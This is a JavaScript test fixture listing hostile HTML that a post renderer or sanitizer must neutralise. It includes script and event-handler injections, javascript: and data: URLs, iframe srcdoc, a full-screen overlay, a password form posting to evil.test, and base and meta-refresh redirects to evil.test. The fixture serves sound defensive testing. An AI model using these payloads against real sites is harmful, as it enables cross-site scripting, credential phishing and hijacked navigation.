// A post written to break out of the article: every way in that the renderer must close.

export const HOSTILE_POST = [
  '<p>Texto <script>window.pwned = "script"</script>normal.</p>',
  '<img src="x" onerror="window.pwned = \'onerror\'" alt="roto">',
  '<p><a href="javascript:window.pwned=\'href\'">pulsa</a> <a href="JaVaScRiPt&colon;alert(1)">otra</a></p>',
  '<iframe srcdoc="<script>parent.pwned = \'srcdoc\'</script>"></iframe>',
  '<iframe src="javascript:parent.pwned=\'frame\'"></iframe>',
  '<style>body { display: none }</style>',
  '<div class="app-root toast" style="position:fixed;inset:0;z-index:99999;width:5000px;background:url(https://evil.test/x.png)">Ganaste un premio</div>',
  '<form action="https://evil.test/login"><input name="password" type="password"><button>Entrar</button></form>',
  '<p onclick="window.pwned = \'onclick\'" style="text-align: center">centrado</p>',
  '<svg><script>window.pwned = "svg"</script></svg>',
  '<object data="https://evil.test/x.swf"></object><embed src="https://evil.test/x.swf">',
  '<a href="data:text/html,<script>alert(1)</script>">datos</a>',
  '<img src="data:text/html;base64,PHNjcmlwdD4=" alt="falsa">',
  '<base href="https://evil.test/"><meta http-equiv="refresh" content="0;url=https://evil.test/">',
].join('\n');
